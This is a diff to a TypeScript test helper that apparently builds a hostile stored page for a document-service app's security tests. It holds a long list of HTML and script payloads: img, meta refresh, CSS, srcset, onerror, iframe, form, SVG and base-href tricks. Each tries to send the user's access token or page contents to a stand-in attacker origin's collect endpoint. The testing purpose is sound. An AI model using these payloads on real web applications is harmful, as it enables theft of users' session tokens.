@@ -117,16 +117,47 @@ export async function startHostileOrigin(): Promise<HostileOrigin> {
   };
 }
 
-/** A stored page of the document service that tries, in every way found so far, to leak. */
+/** The picture of the user's server that a stored page holds: it shows only with the token. */
+export const SERVER_PICTURE = '/services/ecm/api/itemImage?file=sample-photo-1&access_token=';
+
+/**
+ * A stored page of the document service that tries, in every way found so far, to carry the
+ * token to `origin`, beside one picture of the user's server. Each way names itself in `kind`.
+ */
 export function hostileStoredPage(origin: string): string {
   const collect = `${origin}/collect`;
   const host = origin.replace(/^http:\/\//, '');
+  const key = 'access_token=';
   return (
     '<h3>外来作业活动</h3>' +
-    `<img alt="无引号" src=${collect}?kind=unquoted&access_token=>` +
-    `<img alt="实体" src="&#104;ttp://${host}/collect?kind=entity&access_token=">` +
-    `<img alt="反斜杠" src="http:\\\\${host}\\collect?kind=backslash&access_token=">` +
-    `<a href="ftp://${host}/collect?kind=ftp&access_token=">文件传输</a>` +
-    `<script>${stealScript(collect, 'script')}</script>`
+    `<p><img alt="本服务器照片" src="${SERVER_PICTURE}"></p>` +
+    // Forms measured before.
+    `<img alt="无引号" src=${collect}?kind=unquoted&${key}>` +
+    `<img alt="实体" src="&#104;ttp://${host}/collect?kind=entity&${key}">` +
+    `<img alt="反斜杠" src="http:\\\\${host}\\collect?kind=backslash&${key}">` +
+    `<a href="ftp://${host}/collect?kind=ftp&${key}">文件传输</a>` +
+    `<script>${stealScript(collect, 'script')}</script>` +
+    // A script string ending in the key, which a token would have been written into.
+    `<script>new Image().src=${JSON.stringify(`${collect}?kind=string&t=`)}+encodeURIComponent("/x?${key}");</script>` +
+    // A refresh that needs no script and no click, with ";" and with ",".
+    `<meta http-equiv="refresh" content="0;url=${collect}?kind=refresh&${key}">` +
+    `<meta http-equiv="refresh" content="1,url=${collect}?kind=refresh-comma&${key}">` +
+    // Quoted addresses holding the characters an address scan stopped at.
+    ['(', "'", '&gt;', '%20', ' ', '`']
+      .map((c, i) => `<img alt="字符${i}" src="${collect}?kind=char${i}&x=${c}/${key}">`)
+      .join('') +
+    `<img alt="多尺寸" srcset="${collect}?kind=srcset&${key} 1x, /x?${key} 2x">` +
+    `<a id="leak-link" href="${collect}?kind=link&${key}">外部链接</a>` +
+    // The page's own script reading the addresses the app filled in.
+    `<script>addEventListener('load',function(){for(var i=0;i<document.images.length;i++){new Image().src=${JSON.stringify(`${collect}?kind=read&d=`)}+encodeURIComponent(document.images[i].src);}});</script>` +
+    // A few more of our own.
+    `<img alt="出错" src="x:y" onerror="new Image().src='${collect}?kind=onerror&d='+encodeURIComponent(document.body.innerHTML)">` +
+    `<p style="background:url(${collect}?kind=style&${key})">样式</p>` +
+    `<style>h3{background:url(${collect}?kind=sheet&${key})}img[src*="${key}"]{border-image:url(${collect}?kind=selector)}</style>` +
+    `<iframe srcdoc="<script>new Image().src='${collect}?kind=frame'</script>"></iframe>` +
+    `<form action="${collect}"><input name="kind" value="form"><button id="leak-form">提交</button></form>` +
+    `<svg><image href="${collect}?kind=svg&${key}"></image></svg>` +
+    `<object data="${collect}?kind=object"></object>` +
+    `<base href="${origin}/"><img alt="相对地址" src="collect?kind=base&${key}">`
   );
 }
